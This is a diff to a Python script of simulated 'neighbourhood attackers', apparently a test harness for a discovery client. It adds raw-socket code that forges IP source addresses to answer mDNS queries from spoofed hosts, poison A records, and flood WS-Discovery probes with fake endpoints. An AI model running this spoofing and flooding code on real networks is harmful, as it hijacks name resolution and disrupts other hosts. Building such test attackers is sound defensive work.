@@ -19,6 +19,16 @@ and prints "ready" once it listens.
         Answers every Probe with a ProbeMatch whose IP source is forged to be VICTIM, another host of the LAN, and
         whose XAddrs is XADDR (a URL on VICTIM): a raw socket writes the IP header itself.
 
+    neighbourhood_attackers.py forge-mdns CONFIG.json
+        Hears the mDNS group and answers the browse's questions through a raw socket, from every source of CONFIG's
+        "sources" (any addresses, another host's among them) at once: the service-type question with
+        _workstation._tcp, the _workstation._tcp question with one instance per name of "names" (a list per source:
+        [{"label_hex": ..., "a": "198.18.x.y" | null}]) and its SRV record, and, with "answer_a", every A question
+        heard on the group for one of those names, with the address "answer_a" names.
+    neighbourhood_attackers.py forge-wsd SOURCE COUNT OWN
+        Answers every Probe (heard on the group through its own address OWN) at once with COUNT computer endpoints
+        without XAddrs, its source forged to be SOURCE.
+
 Every answer goes back to the asker's address and port with its transaction or message id.
 """
 
@@ -193,6 +203,74 @@ def serve_forged(victim, xaddr):
         raw.sendto(ip + udp, (peer[0], 0))
 
 
+def forged_datagram(source, source_port, peer, payload):
+    """An IPv4/UDP datagram from source:source_port to peer, written whole (no UDP checksum)."""
+    udp = struct.pack("!HHHH", source_port, peer[1], 8 + len(payload), 0) + payload
+    ip = struct.pack("!BBHHHBBH4s4s", 0x45, 0, 20 + len(udp), 0, 0, 64, socket.IPPROTO_UDP, 0,
+                     socket.inet_aton(source), socket.inet_aton(peer[0]))
+    return ip[:10] + struct.pack("!H", checksum(ip)) + ip[12:] + udp
+
+
+def forged_records(raw, source, peer, ident, labels, qtype, answers):
+    for start in range(0, len(answers), RECORDS_PER_DATAGRAM):
+        part = answers[start:start + RECORDS_PER_DATAGRAM]
+        header = struct.pack("!HHHHHH", ident, 0x8400, 1, len(part), 0, 0)
+        payload = header + name(labels) + struct.pack("!HH", qtype, 1) + b"".join(part)
+        raw.sendto(forged_datagram(source, 5353, peer, payload), (peer[0], 0))
+
+
+def serve_forged_mdns(config):
+    sources = config["sources"]
+    per_source = config.get("names", [])
+    answer_a = config.get("answer_a")
+    raw = socket.socket(socket.AF_INET, socket.SOCK_RAW, socket.IPPROTO_RAW)  # we write the IP header
+    raw.setsockopt(socket.SOL_SOCKET, socket.SO_SNDBUF, 1 << 22)
+    instances = []  # (source, instance labels, target labels, address or None)
+    for s, source in enumerate(sources):
+        for i, target in enumerate(per_source[s] if s < len(per_source) else []):
+            instances.append((source, [f"f{s}x{i}".encode()] + WORKSTATION,
+                              [bytes.fromhex(target["label_hex"]), b"local"], target.get("a")))
+    sock = udp_socket(5353, group_on=config["group_on"])
+    while True:
+        data, peer = sock.recvfrom(9000)
+        question = read_question(data)
+        if not question or question[1] & 0x8000 or peer[1] == 5353:
+            continue
+        ident, _, labels, qtype = question
+        if qtype == TYPE_PTR and same(labels, SERVICES):
+            for source in sources:
+                forged_records(raw, source, peer, ident, labels, qtype, [record(labels, TYPE_PTR, name(WORKSTATION))])
+        elif qtype == TYPE_PTR and same(labels, WORKSTATION):
+            for source in sources:
+                answers = []
+                for owner, instance, target, a in instances:
+                    if owner != source:
+                        continue
+                    answers.append(record(labels, TYPE_PTR, name(instance)))
+                    answers.append(record(instance, TYPE_SRV, struct.pack("!HHH", 0, 0, 9) + name(target)))
+                    if a:
+                        answers.append(record(target, TYPE_A, socket.inet_aton(a)))
+                if answers:
+                    forged_records(raw, source, peer, ident, labels, qtype, answers)
+        elif qtype == TYPE_A and answer_a:
+            for owner, _, target, _ in instances:
+                if same(labels, target):
+                    forged_records(raw, owner, peer, ident, labels, qtype,
+                                   [record(labels, TYPE_A, socket.inet_aton(answer_a))])
+                    break
+
+
+def serve_forged_wsd(source, count, own):
+    raw = socket.socket(socket.AF_INET, socket.SOCK_RAW, socket.IPPROTO_RAW)
+    for relates, peer in probes(own):
+        # One endpoint per datagram: a raw socket does not fragment, and the link's MTU holds about three.
+        for i in range(count):
+            match = MATCH.replace("<wsd:XAddrs>{xaddr}</wsd:XAddrs>", "").format(
+                endpoint=f"urn:uuid:00000000-0000-0000-0000-{i:012d}")
+            payload = PROBE_MATCHES.format(id=uuid.uuid4(), relates=relates, matches=match).encode()
+            raw.sendto(forged_datagram(source, WSD_PORT, peer, payload), (peer[0], 0))
+
+
 def main():
     kind, args = sys.argv[1], sys.argv[2:]
     if kind == "mdns":
@@ -203,6 +281,11 @@ def main():
             serve_wsd(json.load(config))
     elif kind == "forge":
         serve_forged(args[0], args[1])
+    elif kind == "forge-mdns":
+        with open(args[0], encoding="utf-8") as config:
+            serve_forged_mdns(json.load(config))
+    elif kind == "forge-wsd":
+        serve_forged_wsd(args[0], int(args[1]), args[2])
     else:
         sys.exit(f"unknown attacker {kind}")
 
